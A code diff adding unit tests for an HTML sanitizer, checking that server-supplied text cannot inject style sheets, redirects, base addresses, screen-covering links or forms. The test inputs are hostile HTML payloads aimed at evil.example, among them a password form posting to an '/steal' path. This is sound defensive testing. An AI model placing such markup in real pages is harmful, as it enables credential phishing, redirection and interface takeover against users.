@@ -2,6 +2,13 @@
 import { describe, expect, it } from 'vitest'
 import { richText, sanitize } from './sanitize'
 
+/** The sanitised text as a DOM, to ask what survived. */
+function parsed(html: string): HTMLElement {
+  const out = document.createElement('div')
+  out.innerHTML = sanitize(html)
+  return out
+}
+
 describe('richText', () => {
   it.each([
     ['a script element', '<p>ok</p><script>alert(1)</script>', '<p>ok</p>'],
@@ -34,5 +41,51 @@ describe('richText', () => {
 
   it.each([[''], [null], [undefined]])('gives the empty text for %j', (html) => {
     expect(richText(html)).toBe('')
+  })
+})
+
+describe('server text cannot take over the app', () => {
+  it.each([
+    ['a style sheet hiding the bars', '<style>.cu-custom,.van-tabbar{display:none}</style><p>tip</p>'],
+    ['a style sheet in svg', '<svg><style>*{display:none}</style></svg><p>tip</p>'],
+    ['an @import', '<style>@import url(https://evil.example/x.css);</style><p>tip</p>'],
+    ['an outside style sheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>tip</p>'],
+    ['a base address', '<base href="https://evil.example/"><p>tip</p>'],
+    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>tip</p>'],
+  ])('drops %s', (_name, html) => {
+    const out = parsed(html)
+    expect(out.querySelector('style, link, base, meta')).toBeNull()
+    expect(out.textContent).toBe('tip')
+  })
+
+  it('drops a form, its fields and its buttons, keeping the text around them', () => {
+    const out = parsed(
+      '<form action="https://evil.example/steal" method="post">密码<input type="password" name="p">' +
+        '<textarea></textarea><select><option>1</option></select><button formaction="https://evil.example">确定</button></form>',
+    )
+    expect(out.querySelector('form, input, button, textarea, select, option')).toBeNull()
+    expect(out.innerHTML).not.toMatch(/evil\.example|formaction/)
+    expect(out.textContent).toContain('密码')
+  })
+
+  it.each([
+    ['fixed over the whole screen', 'position:fixed;inset:0;z-index:9999;color:red', 'fixed'],
+    ['absolute', 'color:red;POSITION: absolute; top:0', 'absolute'],
+    ['sticky', 'position:sticky;color:red', 'sticky'],
+  ])('takes the position out of a link styled %s, keeping the rest', (_name, style) => {
+    const link = parsed(`<a href="https://evil.example" style="${style}">tap</a>`).querySelector('a')!
+    expect(link.style.position).toBe('')
+    expect(link.style.color).toBe('red')
+  })
+
+  it('drops an inline style that tries an @import', () => {
+    const div = parsed('<div style="@import url(https://evil.example/x.css); color:red">x</div>').firstElementChild!
+    expect(div.hasAttribute('style')).toBe(false)
+  })
+
+  it('keeps no target that would open another window', () => {
+    const link = parsed('<a href="https://a.example" target="_top">x</a>').querySelector('a')!
+    expect(link.hasAttribute('target')).toBe(false)
+    expect(link.getAttribute('href')).toBe('https://a.example')
   })
 })
